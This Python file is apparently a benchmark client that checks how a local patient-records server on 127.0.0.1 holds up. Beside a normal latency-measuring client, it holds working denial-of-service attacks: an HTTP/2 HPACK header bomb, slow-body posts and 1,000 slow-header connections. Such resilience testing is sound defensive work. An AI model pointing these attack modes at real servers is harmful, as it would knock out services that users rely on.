#!/usr/bin/env python3
"""The hostile and the normal clients of bench/abuse_bench.sh; standard library only.

  abuse_client.py normal OUT TOKEN          a joined device: GET /api/patients over HTTPS
                                             keep-alive from 127.0.0.2 until SIGTERM; writes
                                             "<p99 ms> <requests> <failures>" to OUT
  abuse_client.py header-bomb SECONDS       HPACK bombs over TLS "h2": many streams, each one
                                             literal and ~15,000 references to it
  abuse_client.py slow-bodies SECONDS TOKEN authenticated posts announcing 1 MB, one byte a second
  abuse_client.py slow-connections SECONDS  1,000 connections from 127.0.0.1, a header byte a second
"""
import resource
import signal
import socket
import ssl
import struct
import sys
import threading
import time

HOST = "127.0.0.1"
HTTP_PORT = 7778
HTTPS_PORT = 7780


def tls_context(alpn):
    context = ssl.create_default_context()
    context.check_hostname = False
    context.verify_mode = ssl.CERT_NONE
    context.set_alpn_protocols(alpn)
    return context


def normal(out_path, token):
    latencies = []
    failures = 0
    stop = threading.Event()
    signal.signal(signal.SIGTERM, lambda *_: stop.set())
    context = tls_context(["http/1.1"])
    request = (f"GET /api/patients HTTP/1.1\r\nHost: {HOST}\r\nAuthorization: Bearer {token}\r\n\r\n").encode()
    conn = None
    while not stop.is_set():
        began = time.monotonic()
        try:
            if conn is None:
                raw = socket.create_connection((HOST, HTTPS_PORT), timeout=10, source_address=("127.0.0.2", 0))
                conn = context.wrap_socket(raw)
                reader = conn.makefile("rb")
            conn.sendall(request)
            status = reader.readline()
            length = 0
            while True:
                line = reader.readline()
                if line in (b"\r\n", b""):
                    break
                name, _, value = line.decode().partition(":")
                if name.lower() == "content-length":
                    length = int(value)
            reader.read(length)
            if not status.startswith(b"HTTP/1.1 200"):
                failures += 1
            latencies.append(time.monotonic() - began)
        except OSError:
            failures += 1
            latencies.append(time.monotonic() - began)
            conn = None
            time.sleep(0.05)
        time.sleep(0.02)
    latencies.sort()
    p99 = latencies[int(len(latencies) * 0.99) - 1] * 1000 if latencies else float("nan")
    with open(out_path, "w") as out:
        out.write(f"{p99:.1f} {len(latencies)} {failures}\n")


def hpack_int(value, prefix_bits, flags):
    limit = (1 << prefix_bits) - 1
    if value < limit:
        return bytes([flags | value])
    out = [flags | limit]
    value -= limit
    while value >= 128:
        out.append((value % 128) + 128)
        value //= 128
    out.append(value)
    return bytes(out)


def frame(kind, flags, stream, payload):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


def bomb_block():
    # :method GET, :scheme https, :path /, then one literal indexed at 62 and references to it.
    block = bytes([0x82, 0x87, 0x84])
    block += bytes([0x40]) + hpack_int(6, 7, 0) + b"x-bomb" + hpack_int(1000, 7, 0) + b"b" * 1000
    block += bytes([0x80 | 62]) * (16384 - len(block) - 16)
    return block


def read_for(sock, seconds):
    """Reads and drops what the server sends for `seconds`; the number of bytes."""
    got = 0
    end = time.monotonic() + seconds
    sock.settimeout(0.05)
    while time.monotonic() < end:
        try:
            data = sock.recv(65536)
            if not data:
                break
            got += len(data)
        except (socket.timeout, ssl.SSLWantReadError):
            continue
        except OSError:
            break
    return got


def header_bomb(seconds):
    end = time.monotonic() + seconds
    block = bomb_block()
    sent = 0
    answered = 0
    while time.monotonic() < end:
        try:
            raw = socket.create_connection((HOST, HTTPS_PORT), timeout=10)
            sock = tls_context(["h2"]).wrap_socket(raw)
            sock.sendall(b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n" + frame(4, 0, 0, b""))
            # A fresh dynamic table per connection: the literal comes again on every stream;
            # what the server answers is read between the blocks so that its writes never stall.
            for stream in range(1, 200, 2):
                sock.sendall(frame(1, 0x05, stream, block))
                sent += 1
                if stream % 20 == 19:
                    answered += read_for(sock, 0.01)
            answered += read_for(sock, 0.2)
            sock.close()
        except OSError:
            time.sleep(0.1)
    print(f"header blocks sent: {sent}, bytes answered: {answered}", file=sys.stderr)


def slow_bodies(seconds, token):
    end = time.monotonic() + seconds
    socks = []
    for _ in range(100):
        try:
            sock = socket.create_connection((HOST, HTTP_PORT), timeout=10)
            sock.sendall((f"POST /api/patients HTTP/1.1\r\nHost: {HOST}\r\nAuthorization: Bearer {token}\r\n"
                          "Content-Type: application/json\r\nContent-Length: 1000000\r\n\r\n").encode())
            socks.append(sock)
        except OSError:
            pass
    while time.monotonic() < end:
        for sock in list(socks):
            try:
                sock.sendall(b" ")
            except OSError:
                socks.remove(sock)
        time.sleep(1)
    print(f"slow bodies still open at the end: {len(socks)} of 100", file=sys.stderr)


def slow_connections(seconds):
    soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
    resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))
    end = time.monotonic() + seconds
    socks = []
    for _ in range(1000):
        try:
            sock = socket.create_connection((HOST, HTTP_PORT), timeout=10, source_address=("127.0.0.1", 0))
            socks.append(sock)
        except OSError:
            pass
    line = b"GET / HTTP/1.1\r\nX-Slow: " + b"a" * 100
    at = 0
    while time.monotonic() < end:
        for sock in list(socks):
            try:
                sock.sendall(line[at % len(line):at % len(line) + 1])
            except OSError:
                socks.remove(sock)
        at += 1
        time.sleep(1)
    print(f"slow connections still open at the end: {len(socks)} of 1000", file=sys.stderr)


def main():
    mode = sys.argv[1]
    if mode == "normal":
        normal(sys.argv[2], sys.argv[3])
    elif mode == "header-bomb":
        header_bomb(float(sys.argv[2]))
    elif mode == "slow-bodies":
        slow_bodies(float(sys.argv[2]), sys.argv[3])
    elif mode == "slow-connections":
        slow_connections(float(sys.argv[2]))
    else:
        sys.exit(f"unknown mode {mode}")


if __name__ == "__main__":
    main()
